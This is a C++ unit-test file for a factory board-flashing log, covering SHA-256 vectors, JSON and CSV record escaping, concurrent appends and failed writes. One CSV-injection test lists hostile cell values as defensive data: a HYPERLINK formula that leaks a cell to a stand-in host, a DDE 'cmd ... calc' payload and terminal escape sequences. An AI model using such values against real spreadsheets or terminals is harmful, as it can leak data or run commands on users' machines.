// The board log's record formats, SHA-256, and the append-only file: lines
// parsed back field by field, two processes appending at once, and logs that
// cannot be opened or written.

#include <gtest/gtest.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <fstream>
#include <map>
#include <set>
#include <sstream>
#include <thread>

#include <nlohmann/json.hpp>

#include "base/BoardLog.h"
#include "base/Sha256.h"
#include "base/TextEncoding.h"
#include "support/TempDir.h"

namespace vireo {
namespace {

using Json = nlohmann::json;

// Checks the board log in three layers: the digest against known values, single records written as
// JSON and CSV text and parsed back, then real files that are opened, appended to and read again.
// FullRecord supplies a filled record, and tests change single fields of their own copy. JSON goes
// back through nlohmann's parser and CSV through the strict ParseCsv, which reports failures
// itself, so a malformed line fails a test before its cells are compared. Two file tests fork: the
// child reports by its exit status, and the parent then judges the bytes left in the file.
std::span<const std::uint8_t> BytesOf(std::string_view text) {
  // The span borrows the text's memory, so the string must outlive the call that reads it.
  return {reinterpret_cast<const std::uint8_t*>(text.data()), text.size()};
}

TEST(Sha256Test, StandardVectors) {
  struct Case {
    std::string Input;
    std::string Digest;
  };
  // SHA-256 works on 64-byte blocks and appends one marker byte and an 8-byte length. 55 bytes
  // fill one block exactly (55 + 1 + 8 = 64), 56 spill into a second, and 64 leave the padding a
  // block of its own.
  const std::vector<Case> cases = {
      {"", "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855"},
      {"abc", "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad"},
      {"abcdbcdecdefdefgefghfghighijhijkijkljklmklmnlmnomnopnopq",
       "248d6a61d20638b8e5c026930c3e6039a33ce45964ff2167f6ecedd419db06c1"},
      {"abcdefghbcdefghicdefghijdefghijkefghijklfghijklmghijklmnhijklmnoijklmnopjklmnopqklmnopqrlmnopqrsmnopqrstnopqrstu",
       "cf5b16a778af8380036ce59e7b0492370b249b11e8f07a51afac45037afee9d1"},
      // 55, 56 and 64 bytes: the padding's edges.
      {std::string(55, 'a'), "9f4390f8d30c2dd92ec9f095b65e2b9ae9b0a925a5258e241c9f1e910f734318"},
      {std::string(56, 'a'), "b35439a4ac6f0948b6d6f9e3c6af0f5f590ce20f1bde7090ef7970686ec6738a"},
      {std::string(64, 'a'), "ffe054fe7ae0cb6dc65c3af9b61d5209f439851db43d0ba5997337df154668eb"},
  };
  for (const Case& c : cases) EXPECT_EQ(Sha256Hex(BytesOf(c.Input)), c.Digest) << c.Input.size() << " bytes";
}

TEST(Sha256Test, MillionAsFedInUnevenPieces) {
  const std::string a(1000000, 'a');
  Sha256 sha;
  std::size_t at = 0;
  // Piece sizes run 1, 4, 13, 40, 121, 107, 65 and so on, between 1 and 257, so updates fall short
  // of a 64-byte block, cross its edge and span several. The size is at least 1, so the loop ends.
  for (std::size_t piece = 1; at < a.size(); piece = piece * 3 % 257 + 1) {
    const std::size_t n = std::min(piece, a.size() - at);
    sha.Update(BytesOf(std::string_view(a).substr(at, n)));
    at += n;
  }
  std::string hex;
  // Two hex digits and the terminating NUL that snprintf writes.
  char two[3];
  for (std::uint8_t b : sha.Finish()) {
    std::snprintf(two, sizeof two, "%02x", b);
    hex += two;
  }
  EXPECT_EQ(hex, "cdc76e5c9914fb9281a1c7e284d73e67f1809a48a497200e046d39ccc7112cd0");
}

// Operator holds quotes and a comma, File a comma and letters outside ASCII, and LastLogLine
// leading blanks and a line end, so a plain record already exercises the escaping.
// AnswerLatencyMedianMs stays unset. Tests below repeat some of these values as literals, such as
// board 12, and must change with them.
BoardRecord FullRecord() {
  BoardRecord r;
  r.Time = "2026-12-16T12:03:04.517Z";
  r.Station = "line3-pc";
  r.Operator = "Anna \"Ania\" Nowak, shift 2";
  r.ToolVersion = "1.0.0";
  r.Command = "upgrade";
  r.Port = "COM100";
  r.Device = "/dev/ttyUSB0";
  r.UsbVendorId = "0403";
  r.UsbProductId = "6001";
  r.UsbSerial = "A10K1234";
  r.File = "/srv/fw/Łódź app,v5.fw";
  r.FileSha256 = std::string(64, 'c');
  r.FileCrc32 = "88BFBA23";
  r.DeviceId = 5;
  r.ProtocolVersion = 5;
  r.Outcome = "failed";
  r.ExitStatus = 1;
  r.LastLogLine = "      Page checksum error. - próba 5/5.\nsecond line";
  r.RegionsSent = 1;
  r.Regions = 3;
  r.FailedAnswers = 5;
  // The fourth decimal makes rounding visible: 7.3126 is written as 7.313, where cutting it off
  // would give 7.312.
  r.Seconds = 7.3126;
  r.Board = 12;
  return r;
}

TEST(BoardRecordTest, JsonLineHoldsEveryFieldAsWritten) {
  const BoardRecord r = FullRecord();
  const std::string line = BoardRecordJsonLine(r);
  ASSERT_EQ(line.back(), '\n');
  EXPECT_EQ(line.find('\n'), line.size() - 1) << "one line, whatever the texts hold";
  const Json j = Json::parse(line);
  std::vector<std::string> keys;
  for (const auto& [key, value] : j.items()) keys.push_back(key);
  // The failure_ fields make the one "failure" object.
  std::size_t fields = 1;
  for (std::string_view name : kBoardRecordFields) {
    if (name.starts_with(kFailureFieldPrefix)) continue;
    ++fields;
    EXPECT_TRUE(j.contains(std::string(name))) << name;
  }
  EXPECT_EQ(keys.size(), fields);
  EXPECT_TRUE(j.contains("failure"));
  EXPECT_EQ(j["time"], r.Time);
  EXPECT_EQ(j["station"], r.Station);
  EXPECT_EQ(j["operator"], r.Operator);
  EXPECT_EQ(j["tool_version"], r.ToolVersion);
  EXPECT_EQ(j["command"], "upgrade");
  EXPECT_EQ(j["port"], "COM100");
  EXPECT_EQ(j["device"], "/dev/ttyUSB0");
  EXPECT_EQ(j["usb_vendor_id"], "0403");
  EXPECT_EQ(j["usb_product_id"], "6001");
  EXPECT_EQ(j["usb_serial"], "A10K1234");
  EXPECT_EQ(j["file"], r.File);
  EXPECT_EQ(j["file_sha256"], r.FileSha256);
  EXPECT_EQ(j["file_crc32"], "88BFBA23");
  EXPECT_EQ(j["device_id"], 5);
  EXPECT_EQ(j["protocol_version"], 5);
  EXPECT_EQ(j["outcome"], "failed");
  EXPECT_EQ(j["exit"], 1);
  EXPECT_EQ(j["last_log_line"], r.LastLogLine);
  EXPECT_EQ(j["regions_sent"], 1);
  EXPECT_EQ(j["regions"], 3);
  EXPECT_EQ(j["failed_answers"], 5);
  EXPECT_DOUBLE_EQ(j["seconds"].get<double>(), 7.313);  // milliseconds
  EXPECT_EQ(j["board"], 12);
  EXPECT_TRUE(j["answer_latency_median_ms"].is_null());
}

TEST(BoardRecordTest, JsonMissingValuesAreNullAndBadBytesAreReplaced) {
  BoardRecord r = FullRecord();
  r.DeviceId.reset();
  r.ProtocolVersion.reset();
  // An empty text is written as null too, not as "".
  r.LastLogLine.clear();
  r.AnswerLatencyMedianMs = 12.25;
  r.Device = std::string("/dev/tty\xff\x01", 10);  // not UTF-8, a control byte
  const Json j = Json::parse(BoardRecordJsonLine(r));
  EXPECT_TRUE(j["device_id"].is_null());
  EXPECT_TRUE(j["protocol_version"].is_null());
  EXPECT_TRUE(j["last_log_line"].is_null());
  EXPECT_DOUBLE_EQ(j["answer_latency_median_ms"].get<double>(), 12.25);
  // The byte 0xFF can't be part of UTF-8 and becomes U+FFFD (EF BF BD). The control byte 0x01 is
  // valid UTF-8, so it comes back unchanged from JSON.
  EXPECT_EQ(j["device"], "/dev/tty\xEF\xBF\xBD\x01");
}

// RFC 4180: fields split by commas, a quoted field may hold commas, quotes
// (doubled) and line ends; records end with CR LF.
std::vector<std::vector<std::string>> ParseCsv(const std::string& text) {
  // Only finished records are in rows; row and field collect the current one, and quoted tells
  // whether commas and line ends are text at this point.
  std::vector<std::vector<std::string>> rows;
  std::vector<std::string> row;
  std::string field;
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      // The doubled quote must be tested before the single one, or the first of the pair would
      // close the field. In "Anna ""Ania"" Nowak, shift 2" each pair gives one quote, and the
      // comma stays text.
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      // This function returns a value, and gtest's ASSERT macros need one that returns void, so
      // failures are reported with EXPECT and parsing goes on.
      EXPECT_TRUE(field.empty()) << "a quote inside an unquoted field";
      quoted = true;
    } else if (c == ',') {
      row.push_back(field);
      field.clear();
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      // CR LF closes both the field and the record. The extra step of i passes over the LF, which
      // would otherwise be reported as a bare line end.
      row.push_back(field);
      field.clear();
      rows.push_back(row);
      row.clear();
      ++i;
    } else {
      EXPECT_NE(c, '\n') << "a bare line end outside quotes";
      field += c;
    }
  }
  EXPECT_FALSE(quoted);
  // Leftovers here mean text after the last CR LF, a record that was never added to rows.
  EXPECT_TRUE(row.empty() && field.empty()) << "the last record ends with CR LF";
  return rows;
}

TEST(BoardRecordTest, CsvLineReadsBackUnderItsHeader) {
  const BoardRecord r = FullRecord();
  // The header line and the record line are joined as they would stand in a file, so both line
  // ends are checked as well.
  const auto rows = ParseCsv(BoardRecordCsvHeader() + BoardRecordCsvLine(r));
  ASSERT_EQ(rows.size(), 2u);
  ASSERT_EQ(rows[0].size(), std::size(kBoardRecordFields));
  ASSERT_EQ(rows[1].size(), rows[0].size());
  std::map<std::string, std::string> f;
  for (std::size_t i = 0; i < rows[0].size(); ++i) {
    // The array fixes the order of the columns, not just their names; tests below rely on it when
    // they pick cells by number.
    EXPECT_EQ(rows[0][i], kBoardRecordFields[i]);
    f[rows[0][i]] = rows[1][i];
  }
  EXPECT_EQ(f["time"], r.Time);
  EXPECT_EQ(f["operator"], r.Operator);
  EXPECT_EQ(f["file"], r.File);
  EXPECT_EQ(f["usb_vendor_id"], "0403");
  EXPECT_EQ(f["device_id"], "5");
  EXPECT_EQ(f["protocol_version"], "5");
  EXPECT_EQ(f["outcome"], "failed");
  EXPECT_EQ(f["exit"], "1");
  // A line end inside a text is no line end of the file: every record is one line.
  EXPECT_EQ(f["last_log_line"], "      Page checksum error. - próba 5/5.\xEF\xBF\xBDsecond line");
  EXPECT_EQ(f["regions_sent"], "1");
  EXPECT_EQ(f["failed_answers"], "5");
  EXPECT_EQ(f["seconds"], "7.313");
  EXPECT_EQ(f["board"], "12");
  // An unset value is an empty cell in CSV, where JSON has null.
  EXPECT_EQ(f["answer_latency_median_ms"], "");
}

// What a spreadsheet would run, or a terminal showing the file would obey,
// comes out as plain text; the JSON line keeps every value as it was.
TEST(BoardRecordTest, CsvCellsRunNoFormulaAndDriveNoTerminal) {
  struct Case {
    const char* Name;
    // A pointer to the text member under test, so one loop can put Given into different fields of
    // the record.
    std::string BoardRecord::*Field;
    std::string Given;
    std::string InCsv;  // the cell as a CSV reader gives it back
  };
  // A leading =, +, - or @ gets an apostrophe before it, so -2+3 becomes '-2+3. A leading tab or
  // carriage return gets the apostrophe and is itself replaced by U+FFFD. The two bytes C2 9B are
  // one character and give one U+FFFD, not two. Literals are split after some hex escapes because
  // a following letter or digit could be read as part of the escape, and the text with a NUL needs
  // its length given.
  const std::vector<Case> cases = {
      {"operator hyperlink", &BoardRecord::Operator, "=HYPERLINK(\"http://x/?\"&B2,\"Ann\")",
       "'=HYPERLINK(\"http://x/?\"&B2,\"Ann\")"},
      {"package named as a sum", &BoardRecord::File, "=2+3.fw", "'=2+3.fw"},
      {"plus", &BoardRecord::Operator, "+1-2", "'+1-2"},
      {"minus (a port)", &BoardRecord::Port, "-2+3", "'-2+3"},
      {"at (an adapter's serial)", &BoardRecord::UsbSerial, "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
      {"leading tab", &BoardRecord::Operator, "\t=1+1", "'\xEF\xBF\xBD=1+1"},
      {"leading carriage return", &BoardRecord::LastLogLine, "\r=1+1", "'\xEF\xBF\xBD=1+1"},
      {"formula sign inside is text", &BoardRecord::Operator, "Ann = Anna - @line3", "Ann = Anna - @line3"},
      {"ESC and 0x01 in a serial", &BoardRecord::UsbSerial, "A1\x1b]0;owned\x07\x01", "A1\xEF\xBF\xBD]0;owned\xEF\xBF\xBD\xEF\xBF\xBD"},
      {"DEL and NUL", &BoardRecord::Operator, std::string("a\x7f" "b\0c", 5), "a\xEF\xBF\xBD" "b\xEF\xBF\xBD" "c"},
      {"C1 CSI as UTF-8", &BoardRecord::Operator, "x\xC2\x9B" "31m", "x\xEF\xBF\xBD" "31m"},
      {"C1 byte that is no UTF-8", &BoardRecord::Operator, "x\x9B" "31m", "x\xEF\xBF\xBD" "31m"},
      {"UTF-8 kept whole", &BoardRecord::Operator, "Łukasz Żółć \xC2\xA0\xE2\x82\xAC", "Łukasz Żółć \xC2\xA0\xE2\x82\xAC"},
  };
  for (const Case& c : cases) {
    BoardRecord r = FullRecord();
    r.*c.Field = c.Given;
    const std::string line = BoardRecordCsvLine(r);
    // The set includes a NUL, hence the explicit length of 6. The first hit must be the final line
    // end, so none of these bytes may come earlier in the line.
    EXPECT_EQ(line.find_first_of(std::string("\x1b\x01\x07\x7f\n\0", 6)), line.size() - 1) << c.Name;
    const auto rows = ParseCsv(BoardRecordCsvHeader() + line);
    ASSERT_EQ(rows.size(), 2u) << c.Name;
    ASSERT_EQ(rows[1].size(), std::size(kBoardRecordFields)) << c.Name;
    std::map<std::string, std::string> f;
    for (std::size_t i = 0; i < rows[0].size(); ++i) f[rows[0][i]] = rows[1][i];
    // Any field not named here is looked up as last_log_line, so a case that uses another member
    // needs its own branch both here and in the JSON lookup below.
    const std::string cell = c.Field == &BoardRecord::Operator ? f["operator"]
                             : c.Field == &BoardRecord::File ? f["file"]
                             : c.Field == &BoardRecord::Port ? f["port"]
                             : c.Field == &BoardRecord::UsbSerial ? f["usb_serial"]
                                                                   : f["last_log_line"];
    EXPECT_EQ(cell, c.InCsv) << c.Name;
    // Text that is not UTF-8 can't come back from JSON unchanged, so the lone 0x9B case is
    // compared in CSV only.
    if (IsValidUtf8(c.Given)) {
      const Json j = Json::parse(BoardRecordJsonLine(r));
      const std::string json = c.Field == &BoardRecord::Operator ? j["operator"].get<std::string>()
                               : c.Field == &BoardRecord::File ? j["file"].get<std::string>()
                               : c.Field == &BoardRecord::Port ? j["port"].get<std::string>()
                               : c.Field == &BoardRecord::UsbSerial ? j["usb_serial"].get<std::string>()
                                                                     : j["last_log_line"].get<std::string>();
      EXPECT_EQ(json, c.Given) << c.Name;
    }
  }
}

// The numbers the program writes stay numbers a spreadsheet adds up.
TEST(BoardRecordTest, CsvNumbersAreWrittenBare) {
  BoardRecord r = FullRecord();
  // Fractions are written with three decimals, so 0.25 reads 0.250. An apostrophe put before a
  // number would show up in these cells.
  r.AnswerLatencyMedianMs = 0.25;
  r.ExitStatus = 143;
  const auto rows = ParseCsv(BoardRecordCsvHeader() + BoardRecordCsvLine(r));
  ASSERT_EQ(rows.size(), 2u);
  std::map<std::string, std::string> f;
  for (std::size_t i = 0; i < rows[0].size(); ++i) f[rows[0][i]] = rows[1][i];
  EXPECT_EQ(f["exit"], "143");
  EXPECT_EQ(f["seconds"], "7.313");
  EXPECT_EQ(f["answer_latency_median_ms"], "0.250");
  EXPECT_EQ(f["device_id"], "5");
}

TEST(BoardRecordTest, TimestampIsUtcIsoWithMilliseconds) {
  const std::string t = UtcTimestampNow();
  // 10 characters of date, the T, 8 of time, the point, 3 digits and the Z make 24.
  ASSERT_EQ(t.size(), 24u) << t;
  int year, month, day, hour, minute, second, ms;
  char zone = 0;
  ASSERT_EQ(std::sscanf(t.c_str(), "%4d-%2d-%2dT%2d:%2d:%2d.%3d%c", &year, &month, &day, &hour, &minute, &second, &ms,
                        &zone),
            8)
      << t;
  EXPECT_EQ(zone, 'Z');
  const std::time_t now = std::time(nullptr);
  std::tm utc{};
  gmtime_r(&now, &utc);
  EXPECT_EQ(year, utc.tm_year + 1900);
  EXPECT_EQ(month, utc.tm_mon + 1);
  // The clock is read again after the timestamp was taken, so the minute may have moved on.
  // Counting in minutes of the day makes 12:59 and 13:00 differ by one.
  EXPECT_LE(std::abs(hour * 60 + minute - (utc.tm_hour * 60 + utc.tm_min)), 1);
}

TEST(BoardRecordTest, CsvNamesEndInCsvInAnyCase) {
  EXPECT_TRUE(IsCsvLogName("line3.csv"));
  EXPECT_TRUE(IsCsvLogName("/x/LINE3.CSV"));
  EXPECT_FALSE(IsCsvLogName("line3.jsonl"));
  // The dot is part of the ending, so a bare "csv" does not count.
  EXPECT_FALSE(IsCsvLogName("csv"));
  EXPECT_FALSE(IsCsvLogName("line3.csv.bak"));
}

// Binary mode keeps CR LF as written. A file that can't be opened reads as an empty text, which
// the comparisons then report.
std::string ReadAll(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::stringstream text;
  text << in.rdbuf();
  return text.str();
}

class BoardLogFileTest : public ::testing::Test {
 protected:
  test::TempDir dir_;
};

TEST_F(BoardLogFileTest, CsvHeaderOnceAcrossOpensAndRecordsAppended) {
  const std::string path = dir_.Path() + "/line3.csv";
  for (int board = 1; board <= 3; ++board) {
    std::string error;
    // Each pass opens the log anew and closes it at the end of the pass, so whether a header is
    // due must be told from the file and not from the object.
    auto log = BoardLog::Open(path, error);
    ASSERT_TRUE(log) << error;
    BoardRecord r = FullRecord();
    r.Board = board;
    ASSERT_TRUE(log->Append(r, error)) << error;
  }
  const auto rows = ParseCsv(ReadAll(path));
  ASSERT_EQ(rows.size(), 4u);
  EXPECT_EQ(rows[0][0], "time");
  // Row 0 is the header, so record n is row n; column 22 is board.
  for (int board = 1; board <= 3; ++board) EXPECT_EQ(rows[board][22], std::to_string(board));
}

// The header line of the CSV log of the version before record ids and serial
// numbers: 26 columns.
const char* const kOlderCsvHeader =
    "time,station,operator,tool_version,command,port,device,usb_vendor_id,usb_product_id,usb_serial,file,"
    "file_sha256,file_crc32,device_id,protocol_version,outcome,exit,last_log_line,regions_sent,regions,"
    "failed_answers,seconds,board,answer_latency_median_ms,signature_key_id,signature_comment\r\n";

// A CSV log begun under any other header than this version's whole one is
// refused at its opening and left as it was: a record appended under it
// would have cells its header does not name, and every reader would pass it
// over. A log begun by this version opens and takes records.
TEST_F(BoardLogFileTest, CsvLogOfAnotherHeaderIsRefusedUntouched) {
  std::string current = BoardRecordCsvHeader();
  const std::string bare = current.substr(0, current.size() - 2);
  struct Case {
    const char* Name;
    std::string Start;
    std::string Why;
  };
  const std::vector<Case> cases = {
      {"the older version's", std::string(kOlderCsvHeader) + "2026-12-16T12:03:04.517Z,line3-p" +
                                  std::string(24, ',') + "\r\n",
       "(26 columns, this version writes " + std::to_string(std::size(kBoardRecordFields))},
      {"a newer version's, a column more", bare + ",failure_kind\r\n", "is \"failure_kind\" where this version's is none"},
      {"the columns in another order", "station,time" + bare.substr(bare.find(',', 5)) + "\r\n", "column 1 is \"station\" where this version's is \"time\""},
      {"saved again by a spreadsheet", "\xEF\xBB\xBF" + current, "byte order mark"},
      {"a first line cut off", bare.substr(0, 40), "no whole header line"},
      {"no log at all", "some notes\n", "columns"},
  };
  for (const Case& c : cases) {
    const std::string path = dir_.Path() + "/old.csv";
    test::TempDir::WriteTo(path, std::vector<std::uint8_t>(c.Start.begin(), c.Start.end()));
    std::string error;
    EXPECT_FALSE(BoardLog::Open(path, error)) << c.Name;
    EXPECT_NE(error.find("the CSV board log " + path + " was begun by another version"), std::string::npos)
        << c.Name << ": " << error;
    EXPECT_NE(error.find(c.Why), std::string::npos) << c.Name << ": " << error;
    EXPECT_NE(error.find("Give the log a new file"), std::string::npos) << error;
    EXPECT_EQ(ReadAll(path), c.Start) << c.Name;
  }
  // This version's header, LF-ended as a hand or a script might leave it,
  // takes records.
  const std::string path = dir_.Path() + "/current.csv";
  test::TempDir::WriteTo(path, std::vector<std::uint8_t>(bare.begin(), bare.end()));
  std::ofstream(path, std::ios::app | std::ios::binary) << "\n";
  std::string error;
  auto log = BoardLog::Open(path, error);
  ASSERT_TRUE(log) << error;
  EXPECT_TRUE(log->Append(FullRecord(), error)) << error;
  EXPECT_EQ(ReadAll(path), bare + "\n" + BoardRecordCsvLine(FullRecord()));
}

TEST_F(BoardLogFileTest, JsonLogGetsNoHeaderAndKeepsWhatWasThere) {
  const std::string path = dir_.Path() + "/line3.jsonl";
  test::TempDir::WriteTo(path, {'{', '}', '\n'});
  std::string error;
  auto log = BoardLog::Open(path, error);
  ASSERT_TRUE(log) << error;
  ASSERT_TRUE(log->Append(FullRecord(), error)) << error;
  const auto lines = ReadAll(path);
  EXPECT_EQ(lines.substr(0, 3), "{}\n");
  // Parsing from offset 3 to the end also shows that exactly one record was added, because the
  // parser rejects further text after the first value.
  EXPECT_EQ(Json::parse(lines.substr(3))["board"], 12);
}

// Two processes, each with two threads, append to one file at once; every
// line must come out whole: as many lines as were appended, each one parsing
// back to the record written.
TEST_F(BoardLogFileTest, TwoProcessesAndTheirThreadsNeverTearALine) {
  for (const std::string name : {"shared.jsonl", "shared.csv"}) {
    const std::string path = dir_.Path() + "/" + name;
    constexpr int kPerThread = 150;
    // Each process opens the log for itself and its two threads share that one object, so appends
    // compete both inside a process and between processes.
    const auto writer = [&](int process) {
      std::string error;
      auto log = BoardLog::Open(path, error);
      if (!log) return false;
      bool ok = true;
      std::vector<std::thread> threads;
      for (int t = 0; t < 2; ++t) {
        threads.emplace_back([&, t] {
          BoardRecord r = FullRecord();
          // The four writers use the letters a to d (process * 2 + t), so bytes mixed in from
          // another writer would break the run of one letter.
          r.LastLogLine = std::string(3000, static_cast<char>('a' + process * 2 + t));  // long lines
          r.Port = "P" + std::to_string(process) + "T" + std::to_string(t);
          std::string why;
          for (int i = 1; i <= kPerThread; ++i) {
            r.Board = i;
            if (!log->Append(r, why)) ok = false;
          }
        });
      }
      // The threads use log, ok and path by reference, so they must end before this function
      // returns.
      for (auto& th : threads) th.join();
      return ok;
    };
    // The parent has no writer threads at this point: they start after the fork, and those of the
    // first file have been joined before the second.
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    // _exit leaves without running the exit handlers or flushing output buffers copied from the
    // parent, and keeps the child from going on with the tests.
    if (child == 0) ::_exit(writer(1) ? 0 : 1);
    // A failure here must not end the test, because the child still has to be waited for.
    EXPECT_TRUE(writer(0));
    int status = 0;
    ASSERT_EQ(::waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);

    std::map<std::string, std::set<int>> boards;
    std::size_t records = 0;
    const std::string text = ReadAll(path);
    if (name.ends_with(".csv")) {
      const auto rows = ParseCsv(text);
      ASSERT_FALSE(rows.empty());
      EXPECT_EQ(rows[0][0], "time");
      for (std::size_t i = 1; i < rows.size(); ++i) {
        ASSERT_EQ(rows[i].size(), std::size(kBoardRecordFields)) << "row " << i;
        // Column 17 is last_log_line, and column 5 below is port, which names the writer.
        EXPECT_EQ(rows[i][17], std::string(3000, rows[i][17][0]));
        boards[rows[i][5]].insert(std::stoi(rows[i][22]));
        ++records;
      }
    } else {
      std::istringstream in(text);
      for (std::string line; std::getline(in, line);) {
        const Json j = Json::parse(line);  // throws on a torn line
        const std::string last = j["last_log_line"];
        EXPECT_EQ(last, std::string(3000, last[0]));
        boards[j["port"]].insert(j["board"].get<int>());
        ++records;
      }
    }
    EXPECT_EQ(records, 4u * kPerThread) << name;
    ASSERT_EQ(boards.size(), 4u) << name;
    // 600 records in all and 150 different board numbers for each of the four writers leave no
    // room for a lost or repeated record.
    for (const auto& [port, seen] : boards) EXPECT_EQ(seen.size(), std::size_t{kPerThread}) << port;
  }
}

TEST_F(BoardLogFileTest, LogsThatCannotBeOpenedAreRefusedWithTheReason) {
  ::mkfifo((dir_.Path() + "/fifo.jsonl").c_str(), 0600);
  struct Case {
    std::string Path;
    // Only a part of the message, so the words around it may differ.
    std::string Why;
  };
  const std::vector<Case> cases = {
      {dir_.Path() + "/missing/log.jsonl", "No such file or directory"},
      {dir_.Path(), "Is a directory"},
      {dir_.Path() + "/fifo.jsonl", "fifo.jsonl is not a plain file"},  // refused at once, never waiting for a reader
      {"", "no file name"},
  };
  for (const Case& c : cases) {
    std::string error;
    EXPECT_FALSE(BoardLog::Open(c.Path, error)) << c.Path;
    EXPECT_NE(error.find(c.Why), std::string::npos) << error;
  }
  // Root may open the file whatever its mode bits say, so this case would not fail for root.
  if (::geteuid() != 0) {
    const std::string readOnly = dir_.Path() + "/ro.csv";
    test::TempDir::WriteTo(readOnly, {});
    ::chmod(readOnly.c_str(), 0444);
    std::string error;
    EXPECT_FALSE(BoardLog::Open(readOnly, error));
    EXPECT_NE(error.find("Permission denied"), std::string::npos) << error;
  }
}

// A write that the system cuts short (here a file-size limit, as a full
// disk would: part of the line written, then EFBIG) is a failed append that
// leaves the file as it was, so the next record is whole on a line of its
// own; a limit already reached (nothing written) is the same. Each format.
TEST_F(BoardLogFileTest, AppendCutShortLeavesTheFileAsItWas) {
  for (const std::string name : {"limited.jsonl", "limited.csv"}) {
    const std::string path = dir_.Path() + "/" + name;
    BoardRecord first = FullRecord(), second = FullRecord(), third = FullRecord();
    first.Board = 1;
    second.Board = 2;
    third.Board = 3;
    // The file-size limit and the handling of SIGXFSZ belong to the whole process, so they are
    // changed in a child and end with it.
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    // By default SIGXFSZ would end the process at the limit; once ignored, the write returns EFBIG
    // instead. The exit codes 10 to 14 tell the parent which step failed.
    if (child == 0) {
      ::signal(SIGXFSZ, SIG_IGN);
      std::string error;
      auto log = BoardLog::Open(path, error);
      if (!log || !log->Append(first, error)) ::_exit(10);
      struct stat st {};
      ::stat(path.c_str(), &st);
      const auto limitAt = [](off_t size) {
        // Only the soft limit is lowered. A lowered hard limit could not be raised again without
        // privilege, and the third append needs the limit gone.
        const rlimit limit{static_cast<rlim_t>(size), static_cast<rlim_t>(RLIM_INFINITY)};
        return ::setrlimit(RLIMIT_FSIZE, &limit) == 0;
      };
      // Half a line fits: a short write, then EFBIG.
      if (!limitAt(st.st_size + 100) || log->Append(second, error)) ::_exit(11);
      if (error.find("cannot write the board log " + path + " (File too large)") == std::string::npos) ::_exit(12);
      // Not one byte fits.
      if (!limitAt(st.st_size) || log->Append(second, error)) ::_exit(13);
      // The same log object must still work after two failed appends. RLIM_INFINITY turns into -1
      // as an off_t, and the cast in limitAt turns it back.
      if (!limitAt(RLIM_INFINITY) || !log->Append(third, error)) ::_exit(14);
      ::_exit(0);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFEXITED(status)) << name;
    EXPECT_EQ(WEXITSTATUS(status), 0) << name;
    const bool csv = name.ends_with(".csv");
    const auto line = [&](const BoardRecord& r) { return csv ? BoardRecordCsvLine(r) : BoardRecordJsonLine(r); };
    // The second record must be missing altogether, including the 100 bytes that did fit, and the
    // third must follow the first directly.
    EXPECT_EQ(ReadAll(path), (csv ? BoardRecordCsvHeader() : "") + line(first) + line(third)) << name;
  }
}

// A log whose last line was cut off by something else (a power cut, an
// older program, an editor): that part stays, and the next record still
// starts a line of its own and reads back whole.
TEST_F(BoardLogFileTest, RecordAfterALineCutOffElsewhereStartsALineOfItsOwn) {
  for (const std::string name : {"cut.jsonl", "cut.csv"}) {
    const std::string path = dir_.Path() + "/" + name;
    const bool csv = name.ends_with(".csv");
    // The text ends in the middle of a field with no line end, and in the JSON case it is not even
    // JSON.
    const std::string before = (csv ? BoardRecordCsvHeader() : "") + "2026-12-16T12:03:04.517Z,line3-p";
    test::TempDir::WriteTo(path, std::vector<std::uint8_t>(before.begin(), before.end()));
    std::string error;
    auto log = BoardLog::Open(path, error);
    ASSERT_TRUE(log) << error;
    ASSERT_TRUE(log->Append(FullRecord(), error)) << error;
    const std::string record = csv ? BoardRecordCsvLine(FullRecord()) : BoardRecordJsonLine(FullRecord());
    // The missing line end is added in the file's own style, CR LF for CSV and LF for JSON, and
    // the cut part before it stays byte for byte.
    EXPECT_EQ(ReadAll(path), before + (csv ? "\r\n" : "\n") + record) << name;
  }
}

}  // namespace
}  // namespace vireo
